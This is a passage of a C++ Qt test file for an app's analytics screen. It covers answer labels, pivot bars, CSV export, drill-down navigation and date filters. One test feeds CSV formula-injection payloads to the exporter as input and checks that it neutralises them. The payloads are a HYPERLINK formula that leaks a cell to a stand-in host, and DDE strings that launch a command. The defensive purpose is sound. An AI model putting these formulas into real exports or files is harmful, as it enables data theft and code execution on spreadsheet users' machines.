// The analytics screen against the demo service, as bare controllers: the drill-down, the three
// modes, the answer labels, the pivot bars and drill-in, a job opened from a row, failures.
#include "ScreenFixture.h"

#include "testing/QtPrinters.h"

#include "demo/Faults.h"
#include "screens/filter/FilterForm.h"
#include "records/Guid.h"
#include "records/json/Json.h"
#include "screens/analytics/AnalyticsCsv.h"
#include "screens/analytics/AnalyticsForm.h"
#include "display/AnswerLabels.h"
#include "screens/jobs/DetailForm.h"
#include "screens/jobs/JobsForm.h"
#include "screens/sites/SitesForm.h"
#include "service/Sync.h"
#include "shell/ManagerForm.h"
#include "shell/SceneHelper.h"

#include <QAbstractItemModelTester>
#include <QFile>

#include <algorithm>

using namespace kelvaro;
using namespace kelvaro::testing;

namespace {

// The role number is found by a reverse lookup of its name. A name the model doesn't have gives
// QHash's default key, 0, which is Qt::DisplayRole, so a misspelt role reads another value instead
// of failing here.
QString roleText(const QAbstractItemModel& m, int row, const char* role) {
    return m.data(m.index(row, 0), m.roleNames().key(role)).toString();
}
// The same lookup as roleText, but it keeps the QVariant for roles checked as a number or a flag,
// such as imgProgress, stars and tappable.
QVariant roleValue(const QAbstractItemModel& m, int row, const char* role) {
    return m.data(m.index(row, 0), m.roleNames().key(role));
}

// Both options get fresh Ids on each call, so a test has to keep the question it made and take the
// Ids from that one.
Question optionQuestion() {
    Question q;
    q.QuestionTypeId = QuestionTypeId::Option;
    QuestionOptions options;
    for (const char* text : {"Clean", "Dusty"}) {
        QuestionOption o;
        o.Id = QUuid::createUuid();
        o.Text = QString::fromLatin1(text);
        // Numbered from the size before the append: "Clean" gets 0 + 1 = 1 and "Dusty" gets 2.
        o.No = int(options.size()) + 1;
        options.append(o);
    }
    q.QuestionOptions = options;
    return q;
}

// A reader of RFC 4180 text, to check what a spreadsheet would read.
QList<QStringList> readCsv(const QByteArray& bytes) {
    const QString text = QString::fromUtf8(bytes);
    QList<QStringList> rows;
    QStringList row;
    QString field;
    // quoted is true between the quotes; wasQuoted stays true until the field ends. Without it, an
    // empty quoted field would leave field empty after its closing quote, and one more quote would
    // wrongly open the field again.
    bool quoted = false, wasQuoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (quoted) {
            // A doubled quote has to be tested before a closing one, as both begin with the same
            // character. In "a ""b""" the pair before b adds one quote and the field goes on; of
            // the last three, the first two add a quote and the third closes the field.
            if (c == u'"' && i + 1 < text.size() && text[i + 1] == u'"') {
                field += u'"';
                ++i;
            } else if (c == u'"') {
                quoted = false;
            } else {
                // Commas and line breaks inside quotes end up here as plain text, so a quoted
                // field may span several lines without ending its row.
                field += c;
            }
        } else if (c == u'"' && field.isEmpty() && !wasQuoted) {
            quoted = wasQuoted = true;
        } else if (c == u',') {
            row.append(field);
            field.clear();
            wasQuoted = false;
        } else if (c == u'\r' && i + 1 < text.size() && text[i + 1] == u'\n') {
            row.append(field);
            rows.append(row);
            row.clear();
            field.clear();
            wasQuoted = false;
            // Steps over the line feed of the pair; otherwise the next turn would take it for a
            // bare line break.
            ++i;
        } else {
            // Reported with EXPECT, as an ASSERT can't be used in a function that returns a value.
            // Reading goes on, and the character is kept in the field.
            EXPECT_NE(c, u'\n') << "a bare line break outside quotes";
            field += c;
        }
    }
    // A row is stored when its CRLF is met, so text left over here belongs to a row missing from
    // the result.
    EXPECT_TRUE(field.isEmpty() && row.isEmpty()) << "the last line has no CRLF";
    return rows;
}

// For the tests of labels, result model and CSV text, which call the code directly and need
// neither a scene nor the demo service.
class AnswerLabelsTest : public ::testing::Test {
protected:
    // Labels and date forms follow the culture: the expected 05/03/2024 is 5 March, day first, so
    // the culture is set before each test.
    void SetUp() override { useTestCulture(); }
};

TEST_F(AnswerLabelsTest, EveryQuestionTypeHasItsLabel) {
    const Question option = optionQuestion();
    // An option question's answer is the option's Id as text without braces, and the label is that
    // option's text.
    const QString clean = option.QuestionOptions->at(0).Id.toString(QUuid::WithoutBraces);
    struct Case {
        QuestionTypeId type;
        QString answer;
        QString label;
    };
    // Each type has its own way to N/A: a code of its own for Boolean and RAG, a number past 5 for
    // Rating, an unknown Id for Option, and for Date whatever can't be read as a date, null and
    // empty included. Character, Number and Barcode answers come back unchanged.
    const Case cases[] = {
        {QuestionTypeId::Boolean, "T", "Yes"},         {QuestionTypeId::Boolean, "F", "No"},
        {QuestionTypeId::Boolean, "NA", "N/A"},        {QuestionTypeId::RAG, "R", "Poor"},
        {QuestionTypeId::RAG, "A", "Fair"},            {QuestionTypeId::RAG, "G", "Good"},
        {QuestionTypeId::RAG, "NA", "N/A"},            {QuestionTypeId::Rating, "1", "Terrible"},
        {QuestionTypeId::Rating, "3", "Okay"},         {QuestionTypeId::Rating, "5", "Great"},
        {QuestionTypeId::Rating, "6", "N/A"},          {QuestionTypeId::Option, clean, "Clean"},
        {QuestionTypeId::Option, "no such id", "N/A"}, {QuestionTypeId::Date, "N", "N/A"},
        {QuestionTypeId::Date, "", "N/A"},             {QuestionTypeId::Date, QString(), "N/A"},
        {QuestionTypeId::Date, "N/A", "N/A"},          {QuestionTypeId::Date, "soon", "N/A"},
        {QuestionTypeId::Date, "2024-03-05", "05/03/2024"}, // the culture's one date form
        {QuestionTypeId::Date, "05/03/2024", "05/03/2024"},
        {QuestionTypeId::Character, "a, \"b\"", "a, \"b\""}, {QuestionTypeId::Number, "12", "12"},
        {QuestionTypeId::Barcode, "KV123456", "KV123456"},
    };
    // The same option question goes with each case, so the type passed in picks the rule, not the
    // question's own type: "T" as Boolean is "Yes" even here.
    for (const Case& c : cases)
        EXPECT_EQ(AnswerLabels::FormartAnswer(c.type, c.answer, &option), c.label)
            << int(c.type) << " " << c.answer.toStdString();
}

TEST_F(AnswerLabelsTest, FixedSetsAndTheDateLabelForm) {
    // Folds each option into code:name:number, so one comparison covers the contents and the order
    // of a set.
    const auto codes = [](const QuestionOptions& set) {
        QStringList out;
        for (const QuestionOption& o : set)
            out.append(o.AnswerText + ':' + o.ActionText + ':' + QString::number(o.No));
        return out;
    };
    EXPECT_EQ(codes(AnswerLabels::BooleanOptions()), QStringList({"T:Yes:1", "F:No:2"}));
    // The list order and the numbers differ here: red stands first but has number 3, green last
    // with number 1. Sorting this set by number would turn it round.
    EXPECT_EQ(codes(AnswerLabels::RagOptions()), QStringList({"R:Red:3", "A:Amber:2", "G:Green:1"}));
    EXPECT_EQ(codes(AnswerLabels::RatingOptions()),
              QStringList({"1:One:1", "2:Two:2", "3:Three:3", "4:Four:4", "5:Five:5"}));
    // Each call builds its options with new Ids, so an Id kept from one call matches nothing in
    // the next. AnswerText is the stable key of a fixed set.
    EXPECT_NE(AnswerLabels::BooleanOptions()[0].Id, AnswerLabels::BooleanOptions()[0].Id);
    // An option pivot counts by the options' Ids, in number order.
    Question q = optionQuestion();
    // Puts Dusty, number 2, ahead of Clean, number 1, so the order checked below can come from
    // sorting by number and not from the order stored.
    std::swap((*q.QuestionOptions)[0], (*q.QuestionOptions)[1]);
    const QuestionOptions pivot = AnswerLabels::PivotOptions(q);
    ASSERT_EQ(pivot.size(), 2);
    EXPECT_EQ(pivot[0].Text, "Clean");
    EXPECT_EQ(pivot[0].AnswerText, pivot[0].Id.toString(QUuid::WithoutBraces));

    const QDate day(2024, 3, 5);
    EXPECT_EQ(AnswerLabels::DateLabel(day), "05/03/2024"); // the culture's one date form
    // A label has to read back as the same day. A day and month swapped in one direction would
    // turn 5 March into 3 May.
    EXPECT_EQ(AnswerLabels::FromDateLabel(AnswerLabels::DateLabel(day)), day);
}

TEST_F(AnswerLabelsTest, PivotBarsFillToTheShareOfTheTotal) {
    struct Case {
        QList<int> counts;
        QList<float> fills;
        QStringList shares;
    };
    // The fill is the count over the sum of the counts: 3 of 3 + 1 + 0 is 0.75. A total of zero
    // gives empty bars. 199 of 200 fills 0.995 but reads "100%" beside "0.5%", so the rounded
    // shares need not add up to 100. With -4 taken as 0, the other row is 2 of 2.
    const Case cases[] = {
        {{3, 1, 0}, {0.75f, 0.25f, 0.0f}, {"75%", "25%", "0%"}},
        {{0, 0, 0}, {0.0f, 0.0f, 0.0f}, {"0%", "0%", "0%"}},
        {{1, 199}, {0.005f, 0.995f}, {"0.5%", "100%"}},
        {{-4, 2}, {0.0f, 1.0f}, {"0%", "100%"}}, // a negative count counts as none
    };
    Question q;
    q.QuestionTypeId = QuestionTypeId::Boolean;
    for (const Case& c : cases) {
        AnalyticsResultModel model;
        // Attached before show() fills the model, so the signals sent while the rows change are
        // checked against the model's state as well.
        QAbstractItemModelTester tester(&model);
        QList<AnalyticsResult> rows;
        // Each row has the answer "T", so the counts are all that differ and each label must be
        // "Yes".
        for (int n : c.counts)
            rows.append(AnalyticsResult{{}, QString(), QStringLiteral("T"), n, std::nullopt});
        model.show(AnalyticsType::Pivot, q, rows);
        for (int i = 0; i < c.counts.size(); ++i) {
            EXPECT_FLOAT_EQ(roleValue(model, i, "imgProgress").toFloat(), c.fills[i]) << i;
            EXPECT_EQ(roleText(model, i, "txtShare"), c.shares[i]) << i;
            EXPECT_EQ(roleText(model, i, "txtAnswer"), "Yes");
        }
    }
}

// Here the pivot rows hold the option's text, not its Id. A row that matches an option can be
// tapped to list its jobs. One that matches none keeps its own text, where FormartAnswer would
// give N/A, and has no option to ask for, so it isn't tappable.
TEST_F(AnswerLabelsTest, AnOptionRowMatchingNoOptionShowsItsTextAndCannotBeTapped) {
    const Question q = optionQuestion();
    AnalyticsResultModel model;
    model.show(AnalyticsType::Pivot, q,
               {AnalyticsResult{{}, QString(), QStringLiteral("Clean"), 2, std::nullopt},
                AnalyticsResult{{}, QString(), QStringLiteral("Retired option"), 1, std::nullopt}});
    EXPECT_EQ(roleText(model, 1, "txtAnswer"), "Retired option");
    EXPECT_TRUE(roleValue(model, 0, "tappable").toBool());
    EXPECT_FALSE(roleValue(model, 1, "tappable").toBool());
}

TEST_F(AnswerLabelsTest, TheCsvOfATableAndOfAPivotReadsBackAsShown) {
    Question text;
    text.QuestionTypeId = QuestionTypeId::Character;
    // Makes a row with a job whose dates also hold a time of day, 8:30 and 16:05. The CSV columns
    // are expected to show the day alone.
    const auto jobRow = [](const char* site, const char* answer) {
        Job j;
        j.Reference = QStringLiteral("JOB-1");
        j.ExpectedStartDate = *DateTimeOffset::fromParts(2024, 3, 5, 8, 30);
        j.LastUpdated = *DateTimeOffset::fromParts(2024, 3, 7, 16, 5);
        return AnalyticsResult{{}, QString::fromUtf8(site), QString::fromUtf8(answer), 0, j};
    };
    AnalyticsResultModel table;
    table.show(AnalyticsType::Table, text,
               {jobRow("Depot, North", "Dusty, \"very\"\nsee photo"), jobRow("Plain", "ok\r\nfine")});
    const QString criterion = QStringLiteral("Site Audit > Fire > Exits > Clear? = \"No\"");
    const QList<QStringList> read = readCsv(AnalyticsCsv::Text(table, criterion));
    // One criterion line, one header line and two job rows. The line breaks inside the answers
    // must not add to the count.
    ASSERT_EQ(read.size(), 4);
    // The criterion first, then site, job and each date in a column of its own.
    EXPECT_EQ(read[0], QStringList({"Criterion", criterion}));
    EXPECT_EQ(read[1], QStringList({"Site", "Job", "Start", "Last updated", "Answer"}));
    EXPECT_EQ(read[2], QStringList({"Depot, North", "JOB-1", "2024-03-05", "2024-03-07",
                                    "Dusty, \"very\"\nsee photo"}));
    // A CRLF inside an answer is the same pair that ends a row, so it survives just because the
    // field is quoted.
    EXPECT_EQ(read[3][4], "ok\r\nfine");

    AnalyticsResultModel filtered;
    filtered.show(AnalyticsType::Filtered, text, {jobRow("Plain", "ok")});
    // The filtered form has no Answer column: each job listed gave the same answer, which the
    // criterion line names.
    EXPECT_EQ(readCsv(AnalyticsCsv::Text(filtered, criterion)),
              QList<QStringList>({{"Criterion", criterion},
                                  {"Site", "Job", "Start", "Last updated"},
                                  {"Plain", "JOB-1", "2024-03-05", "2024-03-07"}}));

    Question rag;
    rag.QuestionTypeId = QuestionTypeId::RAG;
    AnalyticsResultModel pivot;
    pivot.show(AnalyticsType::Pivot, rag,
               {AnalyticsResult{{}, QString(), "R", 3, std::nullopt}, AnalyticsResult{{}, QString(), "G", 1, std::nullopt}});
    // A pivot writes the answers as their labels, "Poor" for R, and the count in place of the job
    // columns.
    EXPECT_EQ(readCsv(AnalyticsCsv::Text(pivot, "Site Audit > Fire > Exits > State")),
              QList<QStringList>({{"Criterion", "Site Audit > Fire > Exits > State"},
                                  {"Answer", "Job Count"},
                                  {"Poor", "3"},
                                  {"Good", "1"}}));
    // The slash, the colon and the question mark each become an underscore, as they can't stand in
    // a file name on every platform. The parts are joined by " - ", with the day in ISO form.
    EXPECT_EQ(AnalyticsCsv::FileName("Site/Audit", "Fire: exits?", QDate(2024, 3, 5)),
              "Site_Audit - Fire_ exits_ - 2024-03-05.csv");
}

// Answers, site names and references are typed by people: a field a spreadsheet would run as a
// formula is written as text, a leading single quote inside quotes, in whichever column it stands.
TEST_F(AnswerLabelsTest, ACsvFieldThatStartsLikeAFormulaIsWrittenAsText) {
    // One sample for each leading character that calls for the single quote: equals, plus, minus,
    // at sign, tab and carriage return.
    const QString typed[] = {QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"Open\")"),
                             QStringLiteral("+cmd|' /C calc'!A0"),
                             QStringLiteral("-2+3+cmd|' /C calc'!A0"),
                             QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"),
                             QStringLiteral("\t=1+1"),
                             QStringLiteral("\r=1+1")};
    Question text;
    text.QuestionTypeId = QuestionTypeId::Character;
    QList<AnalyticsResult> rows;
    // The same text goes in as reference, site name and answer, so the three typed columns are all
    // covered by each row.
    for (const QString& t : typed) {
        Job j;
        j.Reference = t;
        rows.append(AnalyticsResult{{}, t, t, 0, j});
    }
    // The counterpart: its fields hold an equals sign and a minus further in and must come out
    // unchanged.
    Job plain;
    plain.Reference = QStringLiteral("JOB-7");
    rows.append(AnalyticsResult{{}, QStringLiteral("a=b"), QStringLiteral("1-2"), 0, plain});
    AnalyticsResultModel table;
    table.show(AnalyticsType::Table, text, rows);
    const QByteArray bytes = AnalyticsCsv::Text(table, typed[0]);
    const QList<QStringList> read = readCsv(bytes);
    // The criterion and header lines, the six samples and the plain row: 2 + 6 + 1 = 9. The
    // carriage return in the last sample must not split its row.
    ASSERT_EQ(read.size(), 2 + qsizetype(std::size(typed)) + 1);
    EXPECT_EQ(read[0], QStringList({"Criterion", "'" + typed[0]}));
    for (qsizetype i = 0; i < qsizetype(std::size(typed)); ++i) {
        const QString neutral = "'" + typed[i];
        // Rows start at index 2, after the criterion and the header. The jobs were given no dates,
        // so both date columns are blank and get no single quote.
        EXPECT_EQ(read[2 + i], QStringList({neutral, neutral, "", "", neutral})) << i;
    }
    // Quoted as well, so that no reader splits the field or drops the quote.
    EXPECT_TRUE(
        bytes.startsWith("Criterion,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Open\"\")\"\r\n"));
    // This text has no comma, double quote or line break, yet it is quoted: the leading single
    // quote is reason enough.
    EXPECT_TRUE(bytes.contains("\r\n\"'+cmd|' /C calc'!A0\",\"'+cmd|"));
    // Only the start of a field counts.
    EXPECT_EQ(read.last(), QStringList({"a=b", "JOB-7", "", "", "1-2"}));
    EXPECT_TRUE(bytes.endsWith("\r\na=b,JOB-7,,,1-2\r\n"));
    // An empty field has no first character to judge and stays empty, without quotes.
    EXPECT_EQ(AnalyticsCsv::Field(QString()), QString());
}

// Runs the analytics form in the shell of the screen fixture against the demo service. Each test
// opens the form through openAnalytics and usually reaches a question with drillTo; requests are
// read back with sentTo.
class AnalyticsTest : public ScreenTest {
protected:
    void SetUp() override {
        ScreenTest::SetUp();
        // The scene host makes its forms through these factories, so this one must be in place
        // before openAnalytics opens the scene.
        host.factories.insert(scene::Analytics, [] { return new AnalyticsForm; });
        allDates();
        // The screen analytics is to go back to: opening it from here makes AnalyticsReturnScene
        // Home, which the tests of headers and of Back rely on.
        globals.currentScene = scene::Home;
    }

    // Needs at least one checklist listed, since drillTo searches from that list. As the function
    // returns a value, the check is an EXPECT and the form is returned either way.
    AnalyticsForm* openAnalytics() {
        auto* form = open<AnalyticsForm>(scene::Analytics);
        EXPECT_GT(form->pnlChecklistList()->count(), 0);
        return form;
    }

    // Drills down to the first question of this type the demo's checklists hold; false if none.
    bool drillTo(AnalyticsForm* form, QuestionTypeId type) {
        // A depth-first search by real clicks: the form moves with it, so each level entered must
        // be left by one StepBack before the next index is tried. When a question is found, the
        // form stays there, on its results or, in filtered mode, on its choices.
        for (int c = 0; c < form->evalList.size(); ++c) {
            form->OnChecklistClick(c);
            if (!idle(form)) return false;
            const auto& sections = form->sectionList();
            for (int s = 0; s < sections.size(); ++s) {
                form->OnSectionClick(s);
                // Taken by value, so its size still tells how many subsections there were after
                // StepBack has moved the form.
                const auto subsections = form->subsectionList();
                for (int u = 0; u < subsections.size(); ++u) {
                    // A section with a single subsection opens straight at its questions, so there
                    // is nothing to click. The way back differs too: with one subsection, one step
                    // leads from the questions to the sections; with three, a second step is
                    // needed.
                    if (subsections.size() > 1) form->OnSubsectionClick(u);
                    const auto& questions = form->questionList();
                    for (int q = 0; q < questions.size(); ++q) {
                        if (questions[q].QuestionTypeId != type) continue;
                        form->OnQuestionClick(q);
                        return idle(form);
                    }
                    form->StepBack(); // the questions
                }
                if (subsections.size() > 1) form->StepBack(); // the subsections
            }
            form->StepBack(); // the sections
        }
        return false;
    }

    // The one request the service received since it was cleared, for this route.
    std::optional<Request> sentTo(const QString& path) const {
        // Compares the whole list of routes, so a second request, or none, fails as much as a
        // wrong route. Callers clear the requests just before the step they test.
        if (paths() != QStringList{path}) {
            ADD_FAILURE() << "received: " << paths().join(QStringLiteral(", ")).toStdString();
            return std::nullopt;
        }
        // Read back from the body the service got, so the tests check what was sent and not what
        // the form holds.
        auto read = json::read<Request>(service->requests().last().body);
        EXPECT_TRUE(read.ok());
        return read.ok() ? std::optional<Request>(read.value()) : std::nullopt;
    }

    // The raw answers of the rows, such as "T" or "R", not the labels shown for them.
    static QStringList answers(AnalyticsForm* form) {
        QStringList out;
        for (const AnalyticsResult& r : form->pnlResultsList()->rows())
            out.append(r.Answer);
        return out;
    }
};

TEST_F(AnalyticsTest, TableRowsLabelTheirAnswersAndKeepTheHeaders) {
    AnalyticsForm* form = openAnalytics();
    EXPECT_FALSE(shell->managerForm().navShown());
    EXPECT_EQ(globals.AnalyticsReturnScene, scene::Home);
    ASSERT_TRUE(drillTo(form, QuestionTypeId::RAG));
    AnalyticsResultModel* rows = form->pnlResultsList();
    ASSERT_GT(rows->count(), 0);
    EXPECT_EQ(form->txtHeaderLeft(), "Site / Job");
    EXPECT_EQ(form->txtHeaderMiddle(), "Start / Last updated");
    EXPECT_EQ(form->txtHeaderRight(), "Answer");
    const QHash<QString, QString> labels = {{"R", "Poor"}, {"A", "Fair"}, {"G", "Good"}, {"NA", "N/A"}};
    QSet<QString> seen;
    for (int i = 0; i < rows->count(); ++i) {
        const AnalyticsResult& r = rows->at(i);
        // Checked first because labels is const: an unknown code would read as an empty label
        // below and hide which answer was at fault.
        ASSERT_TRUE(labels.contains(r.Answer)) << r.Answer.toStdString();
        EXPECT_EQ(roleText(*rows, i, "txtAnswer"), labels[r.Answer]);
        EXPECT_EQ(roleText(*rows, i, "txtJob"), r.Job->Reference);
        EXPECT_EQ(roleText(*rows, i, "txtExpectedStartDate"), AnswerLabels::DateLabel(r.Job->ExpectedStartDate));
        seen.insert(r.Answer);
    }
    EXPECT_TRUE(seen.contains("A"));
    EXPECT_TRUE(form->txtBreadcrumbQuestion().startsWith(": "));
}

TEST_F(AnalyticsTest, TheYesRowOfABooleanPivotListsTheJobsThatSaidYesAndBackReturnsToThePivot) {
    AnalyticsForm* form = openAnalytics();
    form->OnClickPivot();
    ASSERT_TRUE(idle(form));
    EXPECT_EQ(form->txtHeaderLeft(), "Answer");
    EXPECT_EQ(form->txtHeaderRight(), "Job Count");
    ASSERT_TRUE(drillTo(form, QuestionTypeId::Boolean));
    AnalyticsResultModel* rows = form->pnlResultsList();
    // One row for each of the two fixed answers; N/A has no row in a Boolean pivot.
    ASSERT_EQ(rows->count(), 2);
    EXPECT_EQ(roleText(*rows, 0, "txtAnswer"), "Yes");
    EXPECT_EQ(roleText(*rows, 1, "txtAnswer"), "No");
    // Kept before the tap, as the same model is filled next with the jobs behind this count.
    const int yes = rows->at(0).Count;
    ASSERT_GT(yes, 0);
    const QString question = form->txtBreadcrumbQuestion();

    form->OnResultClick(0);
    ASSERT_TRUE(idle(form));
    EXPECT_TRUE(form->FromPivot);
    EXPECT_EQ(form->analyticsType, AnalyticsType::Filtered);
    EXPECT_FALSE(form->btnFilter());
    EXPECT_EQ(rows->count(), yes); // the counts match the list
    // Compares with a list of that many "T"s, which checks the number of jobs and the answer of
    // each at once.
    EXPECT_EQ(answers(form), QStringList(yes, QStringLiteral("T")));
    EXPECT_TRUE(form->txtBreadcrumbQuestion().endsWith(" = \"Yes\"")) << form->txtBreadcrumbQuestion().toStdString();
    EXPECT_EQ(form->txtHeaderLeft(), "Site / Job");

    // As the list came from a pivot row, Back leads to the pivot again and not up to the
    // questions. The mode, the filter button and the breadcrumb must all be restored with it.
    SceneHelper::BackReleased(*shell);
    ASSERT_TRUE(idle(form));
    EXPECT_FALSE(form->FromPivot);
    EXPECT_EQ(form->analyticsType, AnalyticsType::Pivot);
    EXPECT_TRUE(form->btnFilter());
    EXPECT_EQ(rows->count(), 2);
    EXPECT_EQ(form->txtBreadcrumbQuestion(), question);
}

TEST_F(AnalyticsTest, AFilteredAnswerWithNoJobsShowsTheNoResultsPanelUnderItsHeaders) {
    AnalyticsForm* form = openAnalytics();
    form->OnClickFiltered();
    ASSERT_TRUE(idle(form));
    ASSERT_TRUE(drillTo(form, QuestionTypeId::Character));
    // In filtered mode the drill-down stops at the panel that asks for an answer. For a text
    // question that is an entry field, and OnClickSearch sends what it holds.
    EXPECT_TRUE(form->pnlQuestionOption());
    EXPECT_TRUE(form->pnlText());
    form->txtChar = QStringLiteral("no operator ever wrote this");
    form->OnClickSearch();
    ASSERT_TRUE(idle(form));
    EXPECT_TRUE(form->pnlResults());
    EXPECT_TRUE(form->pnlNoResults());
    EXPECT_EQ(form->pnlResultsList()->count(), 0);
    EXPECT_EQ(form->txtHeaderLeft(), "Site / Job");
    // With no Answer column the dates move to the right header; in the table they stand in the
    // middle one.
    EXPECT_EQ(form->txtHeaderRight(), "Start / Last updated");
    EXPECT_TRUE(form->txtBreadcrumbQuestion().endsWith(" = \"no operator ever wrote this\""));
}

// In filtered mode a tapped answer, whether of a fixed set or one of the question's own options,
// is the criterion the service receives, and every job listed gave that answer.
TEST_F(AnalyticsTest, ATappedAnswerIsTheCriterionTheServiceReceivesAndEveryRowGaveIt) {
    const struct {
        QuestionTypeId type;
        QStringList labels; // the choices as shown, in order (an option question: its options by number)
        QStringList codes;  // what each sends
    } cases[] = {
        {QuestionTypeId::Boolean, {"Yes", "No"}, {"T", "F"}},
        {QuestionTypeId::RAG, {"Poor", "Fair", "Good"}, {"R", "A", "G"}},
        {QuestionTypeId::Rating, {"Terrible", "Bad", "Okay", "Good", "Great"}, {"1", "2", "3", "4", "5"}},
        {QuestionTypeId::Option, {}, {}},
    };
    // One form serves all four cases: each case leaves it at the choices, and the next picks the
    // mode again before drilling from the checklists.
    AnalyticsForm* form = openAnalytics();
    for (const auto& c : cases) {
        SCOPED_TRACE(int(c.type));
        form->OnClickFiltered();
        ASSERT_TRUE(idle(form));
        ASSERT_TRUE(drillTo(form, c.type));
        ASSERT_TRUE(form->pnlQuestionOption());
        const Question question = *form->selectedQuestion;
        QStringList labels = c.labels, codes = c.codes;
        if (c.type == QuestionTypeId::Option) {
            QuestionOptions byNumber = question.QuestionOptions.value_or(QuestionOptions{});
            // The choices are expected in number order, while the question may hold its options in
            // another. The stable sort keeps options of equal number as they stood.
            std::stable_sort(byNumber.begin(), byNumber.end(), QuestionOptionNoComparer());
            for (const QuestionOption& o : std::as_const(byNumber)) {
                labels.append(o.Text);
                codes.append(guidText(o.Id));
            }
            ASSERT_GE(codes.size(), 3);
        }
        RecordListModel<DrillEntry>* choices = form->pnlQuestionOptionList();
        // Checked before the loop, which uses one index for the choices, the labels and the codes.
        ASSERT_EQ(choices->count(), codes.size());
        for (int i = 0; i < codes.size(); ++i) {
            SCOPED_TRACE(labels[i].toStdString());
            EXPECT_EQ(roleText(*choices, i, "text"), labels[i]);
            // The first choice has one star and the fifth has five.
            if (c.type == QuestionTypeId::Rating) EXPECT_EQ(roleValue(*choices, i, "stars").toInt(), i + 1);
            // sentTo accepts exactly one request, so those of the drill-down or of the choice
            // before must be gone.
            service->clearRequests();
            form->OnOptionClick(i);
            ASSERT_TRUE(idle(form));
            const std::optional<Request> sent = sentTo(QStringLiteral("Jobs/GetFilteredAnalyticsList"));
            ASSERT_TRUE(sent && sent->ARequests && sent->ARequests->size() == 1);
            const AnalyticsRequest& a = sent->ARequests->first();
            EXPECT_EQ(a.Answer, codes[i]);
            EXPECT_EQ(a.QuestionTypeID, c.type);
            EXPECT_EQ(a.QuestionID, guidText(question.Id));
            EXPECT_EQ(a.EvaluationID, guidText(form->selectedEval->Id));
            // The breadcrumb names the label while the request carries the code: "Poor" here, "R"
            // there.
            EXPECT_TRUE(form->txtBreadcrumbQuestion().endsWith(" = \"" + labels[i] + "\""))
                << form->txtBreadcrumbQuestion().toStdString();
            // The demo company gave every answer of the set to some of its jobs.
            EXPECT_GT(form->pnlResultsList()->count(), 0);
            EXPECT_EQ(answers(form), QStringList(form->pnlResultsList()->count(), codes[i]));
            // One step up must show the choices again, as the next turn taps another of them.
            form->StepBack(); // back to the choices
            ASSERT_TRUE(form->pnlQuestionOption());
        }
    }
}

// The filter's start and end dates reach the analytics request with the date type chosen, and
// the rows are the jobs whose expected start, or last update, lies in those days.
TEST_F(AnalyticsTest, TheFiltersDateRangeReachesTheRequestAndNarrowsTheRows) {
    // Counted from the demo service's own day, not the machine's clock, so the range keeps its
    // place within the demo data whenever the test runs.
    const QDate today = service->settings().today;
    const QDate from = today.addDays(-80), to = today.addDays(-30);
    AnalyticsForm* form = openAnalytics();
    ASSERT_TRUE(drillTo(form, QuestionTypeId::RAG));
    // The number of rows before a range is set; each filtered list below must be shorter, which
    // fails if the dates are ignored.
    const int everyDate = form->pnlResultsList()->count();
    for (const bool expectedStart : {true, false}) {
        SCOPED_TRACE(expectedStart ? "expected start" : "last update");
        form->OnFilter();
        auto* filter = qobject_cast<FilterForm*>(scenes().Form(scene::Filter));
        ASSERT_TRUE(filter && idle(filter));
        filter->OnDateSelectorClick(expectedStart);
        // The second pass would otherwise start with the dates picked in the first.
        filter->OnResetStartDate();
        filter->OnResetEndDate();
        filter->onStartDateClick();
        // The kit keeps the picker's callback, and calling it stands for the user's choice of a
        // day. It is asserted first because calling an empty std::function throws.
        ASSERT_TRUE(kit.lastDatePicked);
        kit.lastDatePicked(from);
        filter->onEndDateClick();
        kit.lastDatePicked(to);
        // Cleared after the filter has loaded and its dates are picked, so the one request counted
        // is the one that applying the filter sends.
        service->clearRequests();
        filter->OnFilter();
        ASSERT_TRUE(idle(form));
        EXPECT_EQ(scenes().Top(), scene::Analytics);
        const std::optional<Request> sent = sentTo(QStringLiteral("Jobs/GetTableAnalyticsList"));
        ASSERT_TRUE(sent);
        EXPECT_EQ(sent->DateFrom, dayText(from));
        EXPECT_EQ(sent->DateTo, dayText(to));
        EXPECT_EQ(sent->Value, expectedStart ? Values::Job : Values::Log);
        const QList<AnalyticsResult>& rows = form->pnlResultsList()->rows();
        EXPECT_GT(rows.size(), 0);
        EXPECT_LT(rows.size(), everyDate);
        for (const AnalyticsResult& r : rows) {
            ASSERT_TRUE(r.Job);
            const DateTimeOffset& when = expectedStart ? r.Job->ExpectedStartDate : r.Job->LastUpdated;
            // Built from the value's own year, month and day, so no change of time zone can move a
            // job over the edge of the range. Both end days count as inside.
            const QDate day(when.year(), when.month(), when.day());
            EXPECT_TRUE(day >= from && day <= to) << r.Job->Reference.toStdString() << " "
                                                  << day.toString(Qt::ISODate).toStdString();
        }
    }
}

TEST_F(AnalyticsTest, ANumberBelowFiveIsSentAsTextWithTheLessThanRange) {
    AnalyticsForm* form = openAnalytics();
    form->OnClickFiltered();
    ASSERT_TRUE(idle(form));
    ASSERT_TRUE(drillTo(form, QuestionTypeId::Number));
    form->txtNumber = QStringLiteral("5");
    form->ddlNumberRange = 1;
    form->OnClickSearch();
    ASSERT_TRUE(idle(form));
    EXPECT_EQ(sync().request.ARequests->first().Answer, "5");
    EXPECT_EQ(sync().request.ARequests->first().NumberRange, AnalyticsNumberRange::LessThan);
    // The operator belongs to the criterion shown, with a space before it inside the quotes, while
    // the request carries the bare "5" and the range apart.
    EXPECT_TRUE(form->txtBreadcrumbQuestion().endsWith(" = \" < 5\""));
    for (const AnalyticsResult& r : form->pnlResultsList()->rows())
        EXPECT_LT(r.Answer.toInt(), 5);
}

TEST_F(AnalyticsTest, AFailedDownloadKeepsTheRowsOfTheSameQuestionButShowsNoneOfAnother) {
    AnalyticsForm* form = openAnalytics();
    ASSERT_TRUE(drillTo(form, QuestionTypeId::Boolean));
    const QList<AnalyticsResult> shown = form->pnlResultsList()->rows();
    ASSERT_FALSE(shown.isEmpty());

    // Makes this route answer with status 500. It is added after the first rows have loaded, so
    // there is something to keep.
    service->addFault(*demo::parseFault(QStringLiteral("Jobs/GetTableAnalyticsList=500")));
    form->UpdateFilter(); // the same question again
    ASSERT_TRUE(idle(form));
    // A failed download leaves the earlier rows of this question in place, and the panel for no
    // results stays hidden, since a failure doesn't mean that no job matches.
    EXPECT_EQ(form->pnlResultsList()->rows(), shown);
    EXPECT_FALSE(form->pnlNoResults());

    // Another question: the rows of the last one are not shown as this one's.
    form->StepBack();
